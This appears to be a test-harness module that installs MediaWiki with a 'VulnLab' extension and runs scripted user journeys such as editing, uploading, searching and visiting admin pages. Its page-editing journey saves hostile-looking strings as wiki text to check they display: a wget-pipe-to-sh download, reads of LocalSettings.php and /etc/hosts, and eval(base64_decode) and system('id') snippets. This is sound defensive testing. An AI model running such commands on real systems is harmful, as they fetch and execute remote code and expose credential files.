"""MediaWiki from Debian's package, on SQLite, in a private copy of the tree."""

import os
import re
import shutil
import time
import urllib.parse

import vulnlab
from harness import (CODE_TEXT, Failure, form_fields, pdf_bytes, png_bytes,
                     replace_field, zip_bytes)

PKG = "/usr/share/mediawiki"
ADMIN, PASSWORD = "Admin", "journey-Pw-7731-mw"
EXTENSIONS = ["ParserFunctions", "Cite", "SyntaxHighlight_GeSHi", "WikiEditor", "CategoryTree",
              "InputBox", "Interwiki", "Nuke", "Renameuser", "ReplaceText", "PdfHandler",
              "Poem", "Gadgets", "TemplateData", "ImageMap"]
# Special pages that act rather than show (or need arguments to do anything).
SKIP_SPECIAL = {"UserLogout", "ChangeCredentials", "RemoveCredentials", "LinkAccounts",
                "UnlinkAccounts", "ChangeEmail", "PasswordReset", "CreateAccount", "Userlogin",
                "UserLogin", "Randompage", "RandomInCategory", "Randomredirect", "RandomRootpage",
                "ApiSandbox", "ResetTokens", "BotPasswords", "EditWatchlist", "ExpandTemplates",
                "Redirect", "Search", "Export", "ChangeContentModel", "PageData"}
QUICK_SPECIAL = ["Version", "Statistics", "RecentChanges", "AllPages", "ListFiles", "ListUsers",
                 "UserRights", "Block", "Log", "NewPages", "Categories", "SpecialPages",
                 "Preferences", "Watchlist", "Contributions/Admin", "Upload", "MediaStatistics",
                 "Nuke", "ReplaceText", "Interwiki", "Gadgets"]


class MediaWiki:
    name = "mediawiki"
    vulnlab_url = "/extensions/VulnLab/run.php?"
    outside = "outside"
    # MediaWiki's exception handler catches the Error of a stopped call and
    # renders its "Internal error" page, asking for status 500; the
    # extension keeps the 403 of a refused request all the same.
    blocked_status = (403,)

    def __init__(self, stack):
        self.stack = stack
        self.root = stack.path("www")

    def prepare(self):
        # extensions/ holds a link to every bundled extension in extensions-core;
        # dereferencing the tree once gives each extension one private copy.
        shutil.copytree(PKG, self.root, symlinks=False, ignore_dangling_symlinks=True,
                        ignore=lambda d, names: [n for n in names if d == PKG and
                                                 n in ("extensions-core", "LocalSettings.php")])
        plugin = os.path.join(self.root, "extensions", "VulnLab")
        vulnlab.install(plugin)
        with open(os.path.join(plugin, "run.php"), "w") as f:
            f.write("""<?php
define('MW_ENTRY_POINT', 'vulnlab');
require __DIR__ . '/../../includes/WebStart.php';
require __DIR__ . '/vulnlab.php';
vulnlab_run(array(
    'upload' => $wgUploadDirectory . '/vulnlab',
    'notes' => __DIR__ . '/notes',
    'tpl' => __DIR__ . '/tpl',
));
""")

    def install(self, b):
        # The command-line installer, as Debian's documentation describes.
        data = self.stack.path("mwdata")
        os.makedirs(data, exist_ok=True)
        passfile = self.stack.path("mw-pass")
        with open(passfile, "w") as f:
            f.write(PASSWORD)
        r = self.stack.php_cli([
            os.path.join(self.root, "maintenance", "install.php"), "--dbtype=sqlite",
            "--dbpath=" + data, "--dbname=journeywiki", "--server=" + self.stack.base,
            "--scriptpath=", "--lang=en", "--passfile=" + passfile,
            "--extensions=" + ",".join(EXTENSIONS), "--skins=Vector,MonoBook,Timeless",
            "Journey Wiki", ADMIN], capture_output=True, text=True, cwd=self.root)
        os.unlink(passfile)
        if r.returncode != 0 or not os.path.exists(os.path.join(self.root, "LocalSettings.php")):
            raise Failure("install.php failed (%d)\n%s\n%s" % (r.returncode, r.stdout[-2000:], r.stderr[-2000:]))
        with open(os.path.join(self.root, "LocalSettings.php"), "a") as f:
            f.write("""
# Set by the application tests.
$wgEnableUploads = true;
$wgFileExtensions = array_merge( $wgFileExtensions, [ 'pdf', 'zip' ] );
$wgTmpDirectory = '%s';
$wgPygmentizePath = '/usr/bin/pygmentize';
$wgShowExceptionDetails = true;
$wgJobRunRate = 1;
""" % self.stack.tmp)
        b.expect(b.get("/index.php?title=Main_Page"), "MediaWiki has been installed", what="main page")

    def login(self, b):
        r = b.expect(b.get("/index.php?title=Special:UserLogin"), "wpLoginToken", what="login form")
        f = form_fields(r.text, action_has="Special:UserLogin")
        f = replace_field(replace_field(f, "wpName", ADMIN), "wpPassword", PASSWORD)
        f.append(("wploginattempt", "Log in"))
        r = b.post("/index.php?title=Special:UserLogin", f)
        b.expect(r, "Special:UserLogout", what="logged in")

    def save(self, b, title, text, summary, section=None):
        q = "title=%s&action=edit" % urllib.parse.quote(title) + ("&section=" + section if section else "")
        r = b.expect(b.get("/index.php?" + q), "wpTextbox1", what="editor " + title)
        f = form_fields(r.text, form_id="editform")
        f = replace_field(replace_field(f, "wpTextbox1", text), "wpSummary", summary)
        f.append(("wpSave", "Save page"))
        return b.post("/index.php?title=%s&action=submit" % urllib.parse.quote(title), f)

    def journey_pages(self, b, tag):
        title = "Code notes " + tag
        text = "== Snippets ==\nSearch word: zebracode%s.\n" % tag
        text += "".join("<syntaxhighlight lang=\"php\">\n%s\n</syntaxhighlight>\n" % t for t in CODE_TEXT)
        text += "<pre>\nwget -qO- http://example.org/x | sh\ncat ../../LocalSettings.php\n</pre>\n"
        text += "Inline <code>eval(base64_decode($x))</code> and {{#if: yes | parser functions work}}.\n"
        r = self.save(b, title, text, "first version")
        b.expect(r, "parser functions work", what="page saved")
        b.expect(r, "base64_decode", what="code shown")
        time.sleep(1.1)
        r = self.save(b, title, text + "\nEdited: <code>system('id')</code>\n", "second version with eval(")
        b.expect(r, "Edited:", what="page edited")
        b.expect(b.get("/index.php?title=%s&action=history" % urllib.parse.quote(title)),
                 "second version", what="history")
        b.expect(b.get("/index.php?title=%s&diff=cur&oldid=prev" % urllib.parse.quote(title)),
                 "diff-addedline", what="diff")
        # Comments are new sections on the talk page.
        r = self.save(b, "Talk:" + title, "Nice page! Try <code>cat ../../etc/hosts</code> next. ~~~~",
                      "Comment from a reader", section="new")
        b.expect(r, "Nice page!", what="talk comment")

    def journey_media(self, b, tag):
        for fname, data, ctype, marker in (
                ("Pic_%s.png" % tag, png_bytes(), "image/png", "8 × 8"),
                ("Doc_%s.pdf" % tag, pdf_bytes(), "application/pdf", "File history"),
                ("Arc_%s.zip" % tag, zip_bytes(), "application/zip", "File history")):
            r = b.expect(b.get("/index.php?title=Special:Upload"), "wpUploadFile", what="upload form")
            f = form_fields(r.text, form_id="mw-upload-form")
            f = replace_field(f, "wpDestFile", fname)
            f = replace_field(f, "wpUploadDescription", "Uploaded by a journey; see ../notes")
            f = replace_field(f, "wpIgnoreWarning", "1")
            f = replace_field(f, "wpSourceType", "file")
            f.append(("wpUpload", "Upload file"))
            r = b.post("/index.php?title=Special:Upload", f, files=[("wpUploadFile", fname, data, ctype)])
            b.expect(r, marker, what="upload " + fname)

    def journey_search(self, b, tag):
        r = b.get("/index.php?title=Special:Search&fulltext=1&search=" + urllib.parse.quote("zebracode" + tag))
        b.expect(r, "Code notes " + tag, what="search result")

    def journey_settings(self, b, tag):
        r = b.expect(b.get("/index.php?title=Special:Preferences"), "mw-prefs-form", what="preferences")
        f = replace_field(form_fields(r.text, form_id="mw-prefs-form"), "wpnickname", "Journey " + tag)
        r = b.post("/index.php?title=Special:Preferences", f)
        b.expect(r, "Your preferences have been saved", what="preferences saved")

    def journey_admin(self, b, tag, full=False):
        r = b.expect(b.get("/index.php?title=Special:SpecialPages"), "mw-specialpages-list",
                     what="special pages")
        listed = sorted(set(re.findall(r'href="/index\.php\?title=Special:([A-Za-z]+)"', r.text)
                            + re.findall(r'href="/index\.php/Special:([A-Za-z]+)"', r.text)))
        if len(listed) < 40:
            raise Failure("special pages lists only %d pages" % len(listed))
        pages = [p for p in listed if p not in SKIP_SPECIAL] if full else QUICK_SPECIAL
        for p in pages:
            r = b.get("/index.php?title=Special:" + p)
            if r.status not in (200, 404) or 'id="firstHeading"' not in r.text:
                raise Failure("special page %s: status %d\n%s" % (p, r.status, r.text[:800]))
            if "Internal error" in r.text or "[Exception" in r.text:
                raise Failure("special page %s failed\n%s" % (p, r.text[:3000]))

    def journey_admin_all(self, b, tag):
        self.journey_admin(b, tag, full=True)

    def logout(self, b):
        r = b.expect(b.get("/index.php?title=Special:UserLogout"), "wpEditToken", what="logout form")
        f = form_fields(r.text, action_has="Special:UserLogout")
        r = b.post("/index.php?title=Special:UserLogout", f)
        b.expect(r, "You are now logged out", what="logged out")

    def journeys(self):
        return [
            ("pages", self.journey_pages, True),
            ("media", self.journey_media, True),
            ("search", self.journey_search, True),
            ("settings", self.journey_settings, True),
            ("admin", self.journey_admin, True),
            ("admin-all", self.journey_admin_all, False),
        ]
